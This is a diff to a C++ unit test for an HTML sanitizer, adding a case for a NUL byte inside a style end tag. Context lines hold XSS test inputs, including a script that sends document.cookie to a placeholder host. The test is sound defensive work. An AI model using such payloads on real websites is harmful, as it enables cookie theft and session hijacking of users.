@@ -28,6 +28,8 @@ TEST(SafeHtml, FormattingStaysWhatRunsOrReachesOutGoes) {
          "<style><!--a:link {color: black}--></style><a>l</a>"},
         {"a style sheet ends at its end tag only", "<style>a<b></STYLE x><script>alert(1)</script>",
          "<style>a<b></style>"},
+        {"a NUL in a style sheet joins nothing", std::string("<style>a</style\0>b</style>c", 27),
+         "<style>a</style?>b</style>c"},
         {"a lone < and legacy Greek", "a < b <3 lo,goj & <", "a &lt; b &lt;3 lo,goj & &lt;"},
         // Scripts and what runs them.
         {"script", "a<script>new Image().src='http://h/?d='+document.cookie</script>b", "ab"},
